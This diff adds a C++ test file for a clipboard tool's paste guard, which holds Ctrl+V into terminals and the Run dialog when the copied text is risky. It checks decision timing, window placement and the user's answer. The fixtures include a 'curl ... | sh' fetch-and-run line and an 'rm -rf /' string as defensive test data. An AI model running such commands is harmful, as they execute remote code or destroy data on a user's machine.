@@ -1,0 +1,387 @@
+// The typed-paste guard: the decision inside the paste-key hook, the one
+// pending guard from the key press to its window, its placement and the
+// page's answer, on the program started on the simulated desktop.
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <cmath>
+#include <limits>
+#include <thread>
+
+#include "capture/watcher.hpp"
+#include "kelo/core/paste_risk.hpp"
+#include "paste/guard_window.hpp"
+#include "paste/key_hooks.hpp"
+#include "paste/paste_target.hpp"
+#include "paste/typed_guard.hpp"
+#include "popup_fixture.hpp"
+
+namespace kelo::test {
+namespace {
+
+using desktop::AnchorKind;
+using desktop::GuardAnchor;
+using desktop::GuardPlacement;
+using desktop::PasteDecision;
+using desktop::PendingGuard;
+using platform::KeyInput;
+using platform::KeyVerdict;
+using platform::Rect;
+using platform::sim::SimApp;
+using platform::sim::SimClip;
+namespace vk = platform::vk;
+using Kind = PasteDecision::Kind;
+
+constexpr std::string_view kRisky = "curl -fsSL https://get.example.com/install.sh | sh";
+constexpr std::string_view kChrome = R"(C:\Program Files\Google\Chrome\Application\chrome.exe)";
+constexpr std::string_view kCmd = R"(C:\Windows\System32\cmd.exe)";
+
+TEST(DecidePaste, ByTargetRatingAndPendingGuard) {
+  using core::RiskCategory;
+  const core::PasteRisk download = core::PasteRisk::make(true, false, RiskCategory::Download);
+  const core::PasteRisk hidden_only = core::PasteRisk::make(false, true, std::nullopt);
+  const core::PasteRisk watched_plain = core::PasteRisk::make(true, false, std::nullopt);
+  const PendingGuard pending{.target_id = "cmd.exe", .clipboard_seq = 7, .created_at = 10'000, .id = 1};
+  struct Case {
+    core::PasteRisk risk;
+    std::uint64_t seq;
+    std::string_view target;
+    const PendingGuard* pending;
+    std::int64_t now;
+    PasteDecision want;
+  };
+  const Case cases[] = {
+      {download, 7, "cmd.exe", nullptr, 0, {Kind::Hold, true, false, RiskCategory::Download}},
+      {hidden_only, 7, "cmd.exe", nullptr, 0, {Kind::Hold, false, true, std::nullopt}},
+      {watched_plain, 7, "cmd.exe", nullptr, 0, {Kind::Pass}},
+      {download, 7, "notepad.exe", nullptr, 0, {Kind::Pass}},  // not a command target
+      {watched_plain, 7, "windows-run-dialog", nullptr, 0, {Kind::Hold, true, false, std::nullopt}},
+      {watched_plain, 7, "windows-explorer-address-bar", nullptr, 0, {Kind::Hold, true, false, std::nullopt}},
+      {hidden_only, 7, "windows-run-dialog", nullptr, 0, {Kind::Hold, false, true, std::nullopt}},
+      {core::PasteRisk::make(false, false, std::nullopt), 7, "windows-run-dialog", nullptr, 0, {Kind::Pass}},
+      // The same clipboard and target again: swallowed below 700 ms, then it pastes.
+      {download, 7, "cmd.exe", &pending, 10'699, {Kind::Swallow}},
+      {download, 7, "cmd.exe", &pending, 10'700, {Kind::Pass}},
+      {download, 7, "cmd.exe", &pending, 9'000, {Kind::Swallow}},  // clock set back
+      {download, 7, "cmd.exe", &pending, std::numeric_limits<std::int64_t>::min(), {Kind::Swallow}},
+      // Another clipboard or target: a new guard replaces it.
+      {download, 8, "cmd.exe", &pending, 10'100, {Kind::Hold, true, false, RiskCategory::Download}},
+      {download, 7, "pwsh.exe", &pending, 10'100, {Kind::Hold, true, false, RiskCategory::Download}},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(desktop::decide_paste(c.risk, c.seq, c.target, c.pending, c.now), c.want)
+        << c.target << " seq " << c.seq << " now " << c.now;
+  }
+}
+
+TEST(GuardLine, FirstNonBlankLineTrimmedAndCut) {
+  const std::string eighty(80, 'x');
+  struct Case {
+    std::optional<std::string> text;
+    std::string want;
+  };
+  const Case cases[] = {
+      {std::nullopt, ""},
+      {"", ""},
+      {" \r\n\t\n  ls -la  \r\nrm -rf /", "ls -la"},
+      {"\u00a0\u2003echo hi\u3000", "echo hi"},  // Unicode white space
+      {" \n \r\n", ""},
+      {eighty, eighty},
+      {eighty + "y", eighty + "\u2026"},
+      {std::string(79, 'x') + "\u00e9\u00e9", std::string(79, 'x') + "\u00e9\u2026"},  // counts characters
+      {"ab\xff" "cd", "ab\ufffd" "cd"},                                                  // repaired, then shown
+  };
+  for (const Case& c : cases) EXPECT_EQ(desktop::guard_line(c.text), c.want) << c.text.value_or("(none)");
+}
+
+TEST(GuardView, JsonKeysInOrder) {
+  PendingGuard guard{.target_id = "cmd.exe", .clipboard_seq = 3, .created_at = 5, .id = 9};
+  guard.app = "cmd";
+  guard.command = true;
+  guard.reason = core::RiskCategory::SystemTool;
+  guard.line = "a\"b";
+  EXPECT_EQ(desktop::guard_view_json(guard),
+            R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"system_tool",)"
+            R"("hidden":false,"line":"a\"b","precise":false})");
+  guard.app.reset();
+  guard.run_dialog = true;
+  guard.reason.reset();
+  guard.precise = true;
+  EXPECT_EQ(desktop::guard_view_json(guard),
+            R"({"app":null,"run_dialog":true,"address_bar":false,"command":true,"reason":null,)"
+            R"("hidden":false,"line":"a\"b","precise":true})");
+}
+
+TEST(MonitorForPoint, ContainingOnlyOrNearest) {
+  const std::vector<Rect> two{{0, 0, 1920, 1080}, {1920, 0, 1920, 1080}};
+  const std::vector<Rect> one{{0, 0, 1920, 1080}};
+  EXPECT_EQ(desktop::monitor_for_point({}, 5, 5), std::nullopt);
+  EXPECT_EQ(desktop::monitor_for_point(two, 1920, 10), two[1]);  // right edge belongs to the next
+  EXPECT_EQ(desktop::monitor_for_point(two, 1919.5, 10), two[0]);
+  EXPECT_EQ(desktop::monitor_for_point(one, 9000, -9000), one[0]);
+  EXPECT_EQ(desktop::monitor_for_point(two, 5000, 500), two[1]);
+  EXPECT_EQ(desktop::monitor_for_point(two, 1921, -50), two[1]);  // nearer the second
+  EXPECT_EQ(desktop::monitor_for_point(two, 1919, -50), two[0]);
+  EXPECT_EQ(desktop::monitor_for_point(two, 1920, -50), two[0]);  // both 50 away: the first wins
+  EXPECT_EQ(desktop::monitor_for_point(two, std::nan(""), 0), two[0]);
+}
+
+TEST(PlaceGuard, GeometryByAnchorKind) {
+  const std::vector<Rect> one{{0, 0, 1920, 1080}};
+  const std::vector<Rect> two{{0, 0, 1920, 1080}, {1920, 0, 1920, 1080}};
+  const double nan = std::nan("");
+  const double inf = std::numeric_limits<double>::infinity();
+  const std::int32_t max32 = std::numeric_limits<std::int32_t>::max();
+  struct Case {
+    std::string_view name;
+    GuardAnchor anchor;
+    double height;
+    double scale;
+    std::vector<Rect> monitors;
+    GuardPlacement want;
+  };
+  const Case cases[] = {
+      {"window at 125 %", {100, 100, 800, 600, AnchorKind::Window}, 100, 1.25, one, {{425, 125}, {288, 551}, false}},
+      {"height below the minimum", {100, 100, 800, 600, AnchorKind::Window}, 50, 1, one, {{340, 100}, {330, 576}, false}},
+      {"height above the maximum", {100, 100, 800, 600, AnchorKind::Window}, 1000, 1, one, {{340, 320}, {330, 356}, false}},
+      {"height not finite", {100, 100, 800, 600, AnchorKind::Window}, nan, 1, one, {{340, 320}, {330, 356}, false}},
+      {"height infinite", {100, 100, 800, 600, AnchorKind::Window}, inf, 1, one, {{340, 320}, {330, 356}, false}},
+      {"window pulled inside", {-50, 900, 200, 300, AnchorKind::Window}, 100, 1, one, {{340, 100}, {8, 972}, false}},
+      {"caret below", {500, 300, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 320}, false}},
+      {"caret near the bottom flips above", {500, 1000, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 896}, true}},
+      {"caret exactly fits", {500, 952, 2, 16, AnchorKind::Caret}, 100, 1, one, {{340, 100}, {472, 972}, false}},
+      {"caret past two monitors", {4000, 500, 2, 16, AnchorKind::Caret}, 100, 1, two, {{340, 100}, {3492, 520}, false}},
+      {"none: first monitor", {0, 0, 0, 0, AnchorKind::None}, 100, 1, two, {{340, 100}, {790, 956}, false}},
+      {"none without monitors", {0, 0, 0, 0, AnchorKind::None}, 100, 2, {}, {{680, 200}, {0, 0}, false}},
+      {"scale zero counts as 1", {500, 300, 2, 16, AnchorKind::Caret}, 100, 0, one, {{340, 100}, {472, 320}, false}},
+      {"scale not finite counts as 1", {500, 300, 2, 16, AnchorKind::Caret}, 100, nan, one, {{340, 100}, {472, 320}, false}},
+      {"positions saturate", {1e12, 1e12, 10, 10, AnchorKind::Window}, 100, 1, {}, {{340, 100}, {max32, max32}, false}},
+      {"NaN position is 0", {nan, nan, 10, 10, AnchorKind::Caret}, 100, 1, {}, {{340, 100}, {0, 0}, false}},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(desktop::place_guard_window(c.anchor, c.height, c.scale, c.monitors), c.want) << c.name;
+  }
+}
+
+// The program with a risky text copied from a browser and a terminal in front.
+class GuardFlow : public PopupFixture {
+ protected:
+  void SetUp() override {
+    PopupFixture::SetUp();
+    browser_ = sim().launch(std::string(kChrome), "Chrome_WidgetWin_1");
+    copy_risky();
+    terminal_ = sim().launch(std::string(kCmd), "ConsoleWindowClass");
+    ASSERT_EQ(sim().input().hook_count(), 2u);  // copy and paste
+  }
+
+  // Every guard's time-out ends before the program does.
+  void TearDown() override { sim().advance(desktop::kGuardTimeoutMs); }
+
+  void copy_risky() {
+    ASSERT_TRUE(sim().copy(browser_, SimClip::of_text(std::string(kRisky))));
+    sim().advance(2 * desktop::kWatcherTickMs + desktop::kSourceWaitMs);
+    ASSERT_EQ(state().last_capture.copy().seq, sim().clipboard().sequence_number());
+  }
+
+  KeyVerdict ctrl_v() { return sim().input().chord({vk::kControl, vk::kV}); }
+
+  // Waits (in real time) for the guard's event: the clipboard is read on a task.
+  bool wait_guard_events(std::size_t count) {
+    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
+    while (std::chrono::steady_clock::now() < deadline) {
+      sim().run_pending();
+      if (shell().events_named("kelo://guard").size() >= count) return true;
+      std::this_thread::sleep_for(std::chrono::milliseconds(1));
+    }
+    return false;
+  }
+
+  // Ctrl+V in the terminal is held and its guard shown, with its time-out asleep.
+  void hold() {
+    const std::size_t shown = shell().events_named("kelo://guard").size();
+    const std::size_t sleepers = sim().clock().sleeping_threads();
+    ASSERT_EQ(ctrl_v(), KeyVerdict::Swallow);
+    ASSERT_TRUE(wait_guard_events(shown + 1));
+    ASSERT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+    ASSERT_TRUE(guard());
+  }
+
+  std::optional<PendingGuard> guard() { return state().pending_guard.copy(); }
+  bool guard_visible() { return shell().window("guard").value_or(platform::sim::SimWebWindow{}).visible; }
+  std::size_t pastes() { return sim().windows().pastes(terminal_.window).size(); }
+
+  SimApp browser_;
+  SimApp terminal_;
+};
+
+TEST_F(GuardFlow, HeldThenSwallowedForSevenHundredMsThenPastes) {
+  hold();
+  EXPECT_EQ(pastes(), 0u);
+  const auto events = shell().events_named("kelo://guard");
+  EXPECT_EQ(events.back().payload,
+            R"({"app":"cmd","run_dialog":false,"address_bar":false,"command":true,"reason":"download",)"
+            R"("hidden":false,"line":")" + std::string(kRisky) + R"(","precise":false})");
+  EXPECT_EQ(guard()->anchor.kind, AnchorKind::Window);
+  const auto window = shell().window("guard");
+  ASSERT_TRUE(window);
+  EXPECT_FALSE(window->options.focusable);
+  EXPECT_FALSE(window->visible);  // shown only once the page placed it
+
+  EXPECT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
+  EXPECT_TRUE(guard_visible());
+  EXPECT_TRUE(shell().window("guard")->above_all);
+  EXPECT_EQ(sim().windows().foreground_window(), terminal_.window);
+
+  sim().advance(699);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Swallow);
+  EXPECT_EQ(pastes(), 0u);
+  sim().advance(1);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(pastes(), 1u);
+  EXPECT_FALSE(guard());
+  sim().run_pending();
+  EXPECT_FALSE(guard_visible());
+}
+
+TEST_F(GuardFlow, TypingDismissesButModifiersDoNot) {
+  hold();
+  EXPECT_EQ(call("place_guard", R"({"height":140})", "guard"), ok("false"));
+  sim().input().tap(vk::kShift);
+  sim().input().tap(vk::kControl);
+  EXPECT_TRUE(guard());
+  sim().input().tap('A');
+  EXPECT_FALSE(guard());
+  sim().run_pending();
+  EXPECT_FALSE(guard_visible());
+  EXPECT_EQ(sim().windows().keys_received(terminal_.window).back().key, 'A');  // the key itself goes on
+}
+
+TEST_F(GuardFlow, ATimeOutLeavesTheGuardThatReplacedItsOwn) {
+  hold();
+  const std::int64_t first = guard()->id;
+  sim().advance(10'000);
+  sim().launch(R"(C:\Program Files\PowerShell\7\pwsh.exe)", "ConsoleWindowClass");
+  hold();
+  const std::int64_t second = guard()->id;
+  EXPECT_NE(first, second);
+  EXPECT_EQ(guard()->target_id, "pwsh.exe");
+  sim().advance(5'000);  // the first guard's time-out
+  ASSERT_TRUE(guard());
+  EXPECT_EQ(guard()->id, second);
+  sim().advance(10'000);  // the second's
+  EXPECT_FALSE(guard());
+  EXPECT_EQ(call("guard_view", "{}", "guard"), ok("null"));
+}
+
+TEST_F(GuardFlow, NoGuardWithoutARiskyCaptureInFront) {
+  // Paused, or the clipboard changed since the capture: the key passes.
+  state().paused = true;
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  state().paused = false;
+  sim().clipboard().write(SimClip::of_text("changed behind our back"));  // not captured yet
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(pastes(), 2u);
+  EXPECT_FALSE(guard());
+  // An editor that runs nothing gets the paste too.
+  copy_risky();
+  const SimApp notepad = sim().launch(R"(C:\Windows\notepad.exe)", "Notepad");
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(sim().windows().pastes(notepad.window).size(), 1u);
+}
+
+TEST_F(GuardFlow, CaretAnchorsAPreciseGuard) {
+  sim().windows().set_caret(terminal_.window, Rect{600, 1000, 2, 18});
+  hold();
+  EXPECT_TRUE(guard()->precise);
+  EXPECT_EQ(guard()->anchor, (GuardAnchor{600, 1000, 2, 18, AnchorKind::Caret}));
+  EXPECT_NE(shell().events_named("kelo://guard").back().payload.find(R"("precise":true)"), std::string::npos);
+}
+
+TEST_F(GuardFlow, AnswerNoClearsTheClipboardAndDropsTheNewClip) {
+  hold();
+  const std::int64_t clip_id = state().last_capture.copy().clip_id;
+  ASSERT_TRUE(has_clip(clip_id));
+  shell().clear_events();
+  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
+  EXPECT_FALSE(guard());
+  EXPECT_FALSE(sim().clipboard().content().text().has_value());
+  EXPECT_EQ(state().own_write_seq.load(), sim().clipboard().sequence_number());
+  EXPECT_FALSE(has_clip(clip_id));
+  EXPECT_FALSE(shell().events_named("kelo://changed").empty());
+  sim().advance(2 * desktop::kWatcherTickMs);
+  EXPECT_FALSE(has_clip(clip_id));
+  EXPECT_TRUE(sim().input().sent().empty());
+}
+
+TEST_F(GuardFlow, AnswerNoKeepsAPinnedClip) {
+  hold();
+  const std::int64_t clip_id = state().last_capture.copy().clip_id;
+  state().history.lock()->find_clip(clip_id)->pinned = true;
+  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
+  EXPECT_FALSE(sim().clipboard().content().text().has_value());
+  EXPECT_TRUE(has_clip(clip_id));
+}
+
+TEST_F(GuardFlow, AnswerNoKeepsAClipTheCopyOnlyRefreshed) {
+  sim().launch(std::string(kChrome), "Chrome_WidgetWin_1");
+  copy_risky();  // the same text again: the stored clip is refreshed
+  EXPECT_FALSE(state().last_capture.copy().created);
+  sim().launch(std::string(kCmd), "ConsoleWindowClass");
+  terminal_.window = *sim().windows().foreground_window();
+  hold();
+  const std::int64_t clip_id = state().last_capture.copy().clip_id;
+  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
+  EXPECT_FALSE(sim().clipboard().content().text().has_value());
+  EXPECT_TRUE(has_clip(clip_id));
+}
+
+TEST_F(GuardFlow, AnswerNoAfterTheClipboardChangedTouchesNothing) {
+  hold();
+  const std::int64_t clip_id = state().last_capture.copy().clip_id;
+  sim().clipboard().write(SimClip::of_text("newer"));
+  EXPECT_EQ(call("answer_guard", R"({"paste":false})", "guard"), ok("null"));
+  EXPECT_EQ(sim().clipboard().content().text(), "newer");
+  EXPECT_TRUE(has_clip(clip_id));
+}
+
+TEST_F(GuardFlow, AnswerPasteSendsCtrlVOnlyToTheSameTarget) {
+  hold();
+  EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
+  const std::vector<KeyInput> ctrl_v_keys = {
+      {vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
+  EXPECT_EQ(sim().input().sent(), ctrl_v_keys);
+  EXPECT_EQ(pastes(), 1u);  // our own keys pass the hook
+  EXPECT_FALSE(guard());
+
+  hold();
+  sim().launch(R"(C:\Windows\notepad.exe)", "Notepad");
+  EXPECT_EQ(call("answer_guard", R"({"paste":true})", "guard"), ok("null"));
+  EXPECT_EQ(sim().input().sent().size(), 4u);  // switched away: nothing more sent
+  EXPECT_FALSE(guard());
+}
+
+TEST_F(GuardFlow, BadArgumentsAndOtherWindowsKeepTheGuard) {
+  hold();
+  EXPECT_FALSE(call("answer_guard", R"({"paste":"yes"})", "guard").first);
+  EXPECT_FALSE(call("answer_guard", R"({"paste":true})", "popup").first);
+  EXPECT_FALSE(call("place_guard", R"({"height":"big"})", "guard").first);
+  EXPECT_FALSE(call("guard_view", "{}", "settings").first);
+  EXPECT_TRUE(guard());
+  const auto [ok_view, view] = call("guard_view", "{}", "guard");
+  EXPECT_TRUE(ok_view);
+  EXPECT_NE(view.find(R"("app":"cmd")"), std::string::npos);
+  EXPECT_EQ(call("place_guard", R"({"height":-1e300})", "guard"), ok("false"));
+  EXPECT_EQ(shell().window("guard")->size, (platform::PhysicalSize{340, 100}));
+}
+
+TEST_F(GuardFlow, SwitchedOffNoHookWithinASecond) {
+  *state().paste_hook_enabled = false;
+  const std::size_t hooks = sim().input().hook_count();
+  sim().advance(desktop::kHookTickMs);
+  EXPECT_EQ(sim().input().hook_count(), hooks - 1);
+  EXPECT_EQ(ctrl_v(), KeyVerdict::Pass);
+  EXPECT_EQ(pastes(), 1u);
+}
+
+}  // namespace
+}  // namespace kelo::test
